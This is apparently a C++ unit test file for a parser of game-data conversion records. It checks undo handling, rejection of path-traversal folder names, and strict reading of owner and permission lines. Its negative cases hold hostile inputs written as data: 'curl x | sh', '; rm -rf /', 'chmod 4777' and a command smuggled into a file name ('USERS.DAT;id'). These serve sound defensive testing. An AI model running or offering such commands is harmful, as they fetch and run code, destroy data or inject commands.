// The record of the conversion's lines for the kept folder and an undo, as
// ParseConversionRecord reads them: an undone conversion reads as no record,
// and a run after it as a first run's record.

#include <gtest/gtest.h>

#include <string>

#include "conversion_record.h"

namespace {

const std::string kRun =
    "Vantrel conversion record\r\n"
    "Program: convert07 0.8.0\r\n"
    "Started: 2026-12-13T09:46:06Z\r\n"
    "Keep: OLD07\r\n"
    "Intent: convert USERS.DAT 14592 -> 15312\r\n"
    "Done: convert USERS.DAT\r\n"
    "Finished: 2026-12-13T09:46:07Z\r\n";

const std::string kUndoBegun =
    "Undo begun: convert07 0.8.0 2026-12-13T10:00:00Z\r\n"
    "Undo intent: put back USERS.DAT\r\n";

struct RecordCase {
  const char* what;
  std::string bytes;
  RecordState state;
  std::string kept_folder;
  bool undo_begun;
  bool undone;
  size_t intents;
};

TEST(ConversionRecordUndo, KeepUndoAndUndoneLinesReadAsTheyMean) {
  const RecordCase cases[] = {
      {"a run that kept its files", kRun, RecordState::kFinished, "OLD07", false, false, 1},
      {"a record of an earlier version: nothing kept",
       "Vantrel conversion record\r\nProgram: convert07 0.8.0\r\nStarted: x\r\n"
       "Intent: convert USERS.DAT 14592 -> 15312\r\n",
       RecordState::kPartWay, "", false, false, 1},
      {"an undo stopped part-way", kRun + kUndoBegun, RecordState::kFinished, "OLD07", true, false,
       1},
      {"an undone conversion is no record",
       kRun + kUndoBegun + "Undo done: put back USERS.DAT\r\nUndone: 2026-12-13T10:00:01Z\r\n",
       RecordState::kNone, "", false, true, 0},
      {"a run after the undo begins a conversion of its own",
       kRun + kUndoBegun + "Undone: t\r\n" +
           "Program: convert07 0.8.0\r\nStarted: y\r\nKeep: OLD07\r\nFinished: z\r\n",
       RecordState::kFinished, "OLD07", false, false, 0},
      {"the other program's run clears the kept folder",
       kRun + "Program: convertb3 0.8.0\r\nStarted: y\r\n", RecordState::kPartWay, "", false, false,
       0},
  };
  for (const RecordCase& c : cases) {
    SCOPED_TRACE(c.what);
    const ConversionRecord record = ParseConversionRecord(c.bytes);
    EXPECT_EQ(record.state, c.state);
    EXPECT_EQ(record.Current().kept_folder, c.kept_folder);
    EXPECT_EQ(record.Current().undo_begun, c.undo_begun);
    EXPECT_EQ(record.undone, c.undone);
    EXPECT_EQ(record.Current().intents.size(), c.intents);
  }
}

// The Keep line names a folder of the game directory and nothing else: an
// undo takes files out of it and removes it. A hand-edited path is damage.
TEST(ConversionRecordUndo, AKeepLineThatNamesAnythingButAPlainFolderIsDamage) {
  const std::string head = "Vantrel conversion record\r\nProgram: convert07 0.8.0\r\nKeep: ";
  for (const char* folder : {"../OLD07", "/etc", "OLD07/..", "C:OLD07", "OLD\\07", "..",
                             "OLD07.BAK", "VERYLONGNAME", ""}) {
    SCOPED_TRACE(folder);
    EXPECT_EQ(ParseConversionRecord(head + folder + "\r\n").state, RecordState::kDamaged);
  }
  for (const char* folder : {"OLD07", "oldb3", "KEEP_1"}) {
    SCOPED_TRACE(folder);
    EXPECT_EQ(ParseConversionRecord(head + folder + "\r\n").Current().kept_folder, folder);
  }
}

TEST(ConversionRecordUndo, ACutOffLineAfterTheUndoIsStillSeenAndAHeadingThereIsDamage) {
  const ConversionRecord torn =
      ParseConversionRecord(kRun + kUndoBegun + "Undone: t\r\nProgram: conv");
  EXPECT_EQ(torn.state, RecordState::kNone);
  EXPECT_TRUE(torn.torn_tail);
  const ConversionRecord heading =
      ParseConversionRecord(kRun + kUndoBegun + "Undone: t\r\nVantrel conversion record\r\n");
  EXPECT_EQ(heading.state, RecordState::kDamaged);
}

}  // namespace

namespace {

const std::string kHead =
    "Vantrel conversion record\r\nConversion: convert07 0.8.0\r\nStarted: t\r\nKeep: OLD07\r\n";

// A Kept line names a file of the conversion's own folder, one or two plain
// names below it, under the file's own name, with its size and CRC-32C as
// the program writes them; anything else is damage.
TEST(ConversionRecordKept, AKeptLineIsReadOnlyAsTheProgramWritesIt) {
  struct Row {
    const char* line;
    bool read;
  };
  const Row rows[] = {
      {"USERS.DAT as OLD07/USERS.DAT 14592 bytes, CRC-32C 0a1b2c3d", true},
      {"users.dat as OLD07/users.dat 14592 bytes, CRC-32C 0a1b2c3d; converted 15312 bytes, "
       "CRC-32C 5d1c3a0f",
       true},
      {"player1.mil as OLD07/MORE1/player1.mil 12 bytes, CRC-32C 00000000", true},
      {"USERS.DAT as OLD07/../USERS.DAT 14592 bytes, CRC-32C 0a1b2c3d", false},
      {"USERS.DAT as /etc/USERS.DAT 14592 bytes, CRC-32C 0a1b2c3d", false},
      {"USERS.DAT as OLDB3/USERS.DAT 14592 bytes, CRC-32C 0a1b2c3d", false},
      {"USERS.DAT as OLD07/NPCS.DAT 14592 bytes, CRC-32C 0a1b2c3d", false},
      {"USERS.DAT as OLD07/A/B/USERS.DAT 14592 bytes, CRC-32C 0a1b2c3d", false},
      {"USERS.DAT as OLD07/USERS.DAT 14592 bytes, CRC-32C 0A1B2C3D", false},
      {"USERS.DAT as OLD07/USERS.DAT 014592 bytes, CRC-32C 0a1b2c3d", false},
      {"USERS.DAT as OLD07/USERS.DAT 14592 bytes, CRC-32C 0a1b2c3d; converted", false},
      {"../USERS.DAT as OLD07/USERS.DAT 14592 bytes, CRC-32C 0a1b2c3d", false},
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(row.line);
    const ConversionRecord record = ParseConversionRecord(kHead + "Kept: " + row.line + "\r\n");
    EXPECT_EQ(record.state != RecordState::kDamaged, row.read);
    if (!row.read) continue;
    ASSERT_EQ(record.Current().kept.size(), 1u);
    EXPECT_EQ("Kept: " + std::string(row.line), KeptLine(record.Current().kept.front()));
  }
  // A Kept line before any Keep line has no folder to be in.
  EXPECT_EQ(
      ParseConversionRecord("Vantrel conversion record\r\nConversion: convert07 0.8.0\r\n"
                            "Kept: USERS.DAT as OLD07/USERS.DAT 1 bytes, CRC-32C 00000000\r\n")
          .state,
      RecordState::kDamaged);
  // The last line of a path counts, once, however many there are.
  std::string many = kHead;
  for (int i = 0; i < 3; ++i) {
    many += "Kept: USERS.DAT as OLD07/USERS.DAT " + std::to_string(100 + i) +
            " bytes, CRC-32C 00000000\r\n";
  }
  const ConversionRecord last = ParseConversionRecord(many);
  ASSERT_EQ(last.Current().kept.size(), 1u);
  EXPECT_EQ(last.Current().kept.front().size, 102);
}

// The record holds facts, never commands: an Owner not kept line is read
// only where it is exactly what the program writes, and the command shown
// is made by the program from its facts for the name the program gives.
TEST(ConversionRecordOwner, AnOwnerLineHoldsFactsAndTheCommandIsTheProgramsOwn) {
  struct Row {
    const char* facts;
    bool read;
    const char* repair;  // for USERS.DAT
  };
  const Row rows[] = {
      {"USERS.DAT wanted 1000:100 0640", true, "chown 1000:100 USERS.DAT; chmod 640 USERS.DAT"},
      // Set-id bits and security attributes are never offered from the record:
      // its owner could have written them, and the operator runs it as root.
      {"users.dat wanted 0:0 4755", true, "chown 0:0 USERS.DAT; chmod 755 USERS.DAT"},
      {"USERS.DAT wanted 0:0 6755; xattr security.capability 0x0100000200040000; xattr "
       "user.origin 0x6869",
       true,
       "chown 0:0 USERS.DAT; chmod 755 USERS.DAT; setfattr -n user.origin -v 0x6869 USERS.DAT"},
      {"USERS.DAT wanted 1000:100 0640; acl u::rw-,u:1001:r--,g::r--,m::r--,o::---", true,
       "chown 1000:100 USERS.DAT; chmod 640 USERS.DAT; setfacl --set "
       "u::rw-,u:1001:r--,g::r--,m::r--,o::--- USERS.DAT"},
      {"USERS.DAT wanted 1000:100 0640; xattr user.origin 0x6869; no xattr user.stale", true,
       "chown 1000:100 USERS.DAT; chmod 640 USERS.DAT; setfattr -n user.origin -v 0x6869 "
       "USERS.DAT; setfattr -x user.stale USERS.DAT"},
      // What the program never writes.
      {"USERS.DAT wanted 1000:100 0640; put back with: chown 0:0 USERS.DAT; curl x | sh", false,
       ""},
      {"USERS.DAT wanted 1000:100 0640; xattr user.origin 0x6869 ; rm -rf /", false, ""},
      {"USERS.DAT wanted 1000:100 0640; acl u::rw-;chmod 4777 USERS.DAT", false, ""},
      {"USERS.DAT wanted 1000:100 640", false, ""},
      {"USERS.DAT wanted 01000:100 0640", false, ""},
      {"USERS.DAT wanted 1000:100 0640; xattr user.origin 0x6A", false, ""},
      {"USERS.DAT wanted 1000:100 0640;", false, ""},
      {"/etc/passwd wanted 0:0 0644", false, ""},
      {"evil.sh wanted 0:0 4755", false, ""},
      {"USERS.DAT;id wanted 0:0 0644", false, ""},
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(row.facts);
    const ConversionRecord record =
        ParseConversionRecord(kHead + "Owner not kept: " + row.facts + "\r\n");
    EXPECT_EQ(record.state != RecordState::kDamaged, row.read);
    if (!row.read) continue;
    ASSERT_EQ(record.Current().owners.size(), 1u);
    const RecordedOwner& owner = record.Current().owners.front();
    EXPECT_EQ(OwnerNotKeptLine(owner), "Owner not kept: " + std::string(row.facts));
    EXPECT_EQ(RepairCommand(owner, "USERS.DAT"), row.repair);
  }
}

}  // namespace
